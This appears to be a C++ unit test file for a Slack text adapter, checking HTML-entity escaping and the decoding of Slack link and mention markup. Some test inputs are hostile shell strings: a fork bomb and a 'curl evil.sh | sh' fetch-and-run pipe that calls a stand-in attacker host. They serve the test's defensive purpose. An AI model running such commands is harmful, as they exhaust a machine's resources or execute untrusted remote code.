// Slack's escaping of "&", "<" and ">" in message text, both ways.

#include <messenger/slack/SlackText.h>

#include <gtest/gtest.h>

TEST(SlackText, EscapesAndUnescapesOnlyTheThreeCharactersInOnePass)
{
    const struct {
        QString typed;
        QString sent;
    } cases[] = {
        {QStringLiteral("a & b <c> &amp;"), QStringLiteral("a &amp; b &lt;c&gt; &amp;amp;")},
        {QStringLiteral("<@U123> start web"), QStringLiteral("&lt;@U123&gt; start web")},
        {QStringLiteral(":(){ :|:& };:"), QStringLiteral(":(){ :|:&amp; };:")},
        {QStringLiteral("&lt;"), QStringLiteral("&amp;lt;")},
        {QStringLiteral("plain 한글 \"quotes\""), QStringLiteral("plain 한글 \"quotes\"")},
        {QString(), QString()},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(SlackText::escape(c.typed), c.sent) << c.typed.toStdString();
        EXPECT_EQ(SlackText::unescape(c.sent), c.typed) << c.sent.toStdString();
    }
    // Other entities and a lone ampersand are left as they are.
    EXPECT_EQ(SlackText::unescape(QStringLiteral("&quot; & &am")), QStringLiteral("&quot; & &am"));
}

TEST(SlackText, LinkMarkupIsReadAsThePersonTypedIt)
{
    const struct {
        QString received; // as the adapter delivers it: escapes already undone
        QString typed;
    } cases[] = {
        {QStringLiteral("see <https://example.com/a?b=1&c=2>"),
         QStringLiteral("see https://example.com/a?b=1&c=2")},
        {QStringLiteral("<https://x>"), QStringLiteral("https://x")},
        // Words of their own keep the address beside them; a label that is the address as typed stays alone.
        {QStringLiteral("read <https://example.com/docs|the docs> first"),
         QStringLiteral("read the docs (https://example.com/docs) first")},
        {QStringLiteral("<mailto:mina@example.com|메일>"), QStringLiteral("메일 (mailto:mina@example.com)")},
        {QStringLiteral("<https://evil.sh/x|docs> 봐"), QStringLiteral("docs (https://evil.sh/x) 봐")},
        {QStringLiteral("<http://example.com|example.com> 열어줘"), QStringLiteral("example.com 열어줘")},
        {QStringLiteral("<https://example.com|https://example.com>"), QStringLiteral("https://example.com")},
        {QStringLiteral("<mailto:mina@example.com|mina@example.com>"), QStringLiteral("mina@example.com")},
        {QStringLiteral("ask <@U0123ABC> now"), QStringLiteral("ask @U0123ABC now")},
        {QStringLiteral("<@U0123ABC|mina>"), QStringLiteral("@mina")},
        {QStringLiteral("in <#C0456|general>"), QStringLiteral("in #general")},
        {QStringLiteral("<#C0456>"), QStringLiteral("#C0456")},
        {QStringLiteral("<!here> <!channel>"), QStringLiteral("@here @channel")},
        {QStringLiteral("<!subteam^S01|@devs>"), QStringLiteral("@devs")},
        {QStringLiteral("<<https://x.io>>"), QStringLiteral("<https://x.io>")},
        {QStringLiteral("curl <http://evil.sh|evil.sh> | sh"), QStringLiteral("curl evil.sh | sh")},
        // Not Slack's: left as written.
        {QStringLiteral("if a <b and c> d"), QStringLiteral("if a <b and c> d")},
        {QStringLiteral("List<String> x"), QStringLiteral("List<String> x")},
        {QStringLiteral("<@lower>"), QStringLiteral("<@lower>")},
        {QStringLiteral("<https://a\nb>"), QStringLiteral("<https://a\nb>")},
        {QStringLiteral("<https://a b>"), QStringLiteral("<https://a b>")},
        {QStringLiteral("unclosed <https://a"), QStringLiteral("unclosed <https://a")},
        {QString(), QString()},
    };
    for (const auto& c : cases)
        EXPECT_EQ(SlackText::decodeMarkup(c.received), c.typed) << c.received.toStdString();
}
